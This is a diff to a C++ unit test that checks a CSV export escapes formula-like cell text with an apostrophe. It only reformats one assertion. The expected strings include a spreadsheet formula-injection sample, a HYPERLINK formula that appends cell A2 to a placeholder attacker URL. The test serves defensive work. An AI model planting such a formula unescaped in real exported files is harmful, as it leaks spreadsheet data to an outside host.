@@ -32,9 +32,9 @@ TEST_F(Journal, CsvTextsThatLookLikeFormulasAreWrittenAsText)
     addDocument("D7", {2026, 3, 4}, "\tx", {});
     addDocument("D8", {2026, 3, 5}, "a=b-c", {});
     writeExport(db, byNumber, shortShape, SheetFormat::Csv, file("csv"));
-    EXPECT_THAT(textOfFile(file("csv")), AllOf(Says(R"x("'=1+1",2026-03-01,"'=HYPERLINK(""http://ev.il/?""&A2;""Klik"")")x"),
-                                               Says(R"x("'+420 123")x"), Says(R"x("'@SUM(A1)")x"), Says("\"' x\""),
-                                               Says(R"x("a=b-c")x")));
+    EXPECT_THAT(textOfFile(file("csv")),
+                AllOf(Says(R"x("'=1+1",2026-03-01,"'=HYPERLINK(""http://ev.il/?""&A2;""Klik"")")x"),
+                      Says(R"x("'+420 123")x"), Says(R"x("'@SUM(A1)")x"), Says("\"' x\""), Says(R"x("a=b-c")x")));
 }
 
 TEST_F(Journal, AWorkbookHasRealNumbersAndDatesAndNoIds)
